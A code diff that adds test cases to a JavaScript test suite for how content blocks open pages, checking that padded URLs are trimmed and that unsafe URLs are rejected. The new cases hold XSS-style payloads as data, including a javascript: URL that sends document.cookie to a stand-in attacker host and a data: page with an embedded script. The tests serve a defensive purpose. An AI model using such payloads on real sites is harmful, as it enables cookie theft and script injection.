@@ -33,6 +33,11 @@ describe('block pictures, captions and openings', () => {
       { force_title: '_blank_', data: record, open: { view: 'detail', id: 1717000000 } },
     ],
     ['a web block opens its page', web, { force_title: '_blank_', data: { type: 'webView', url: 'https://www.example.com/promo' } }],
+    ['a web block opens its page without the blanks around it', { ...web, url: ' https://www.example.com/promo ' }, { force_title: '_blank_', data: { type: 'webView', url: 'https://www.example.com/promo' } }],
+    ['a web block with a script address opens nothing', { ...web, url: 'javascript:fetch("https://evil.example/?"+document.cookie)' }, null],
+    ['a web block with a disguised script address opens nothing', { ...web, url: ' Java\tScript:alert(1)' }, null],
+    ['a web block with a data page opens nothing', { ...web, url: 'data:text/html,<script>alert(1)</script>' }, null],
+    ['a web block without an address opens nothing', { ...web, url: undefined }, null],
     ['a block of another type opens nothing', { type: 'news', url: 'https://www.example.com/' }, null],
     ['a module block without a record opens nothing', { type: 'module' }, null],
   ])('%s', (_name, block, opening) => {
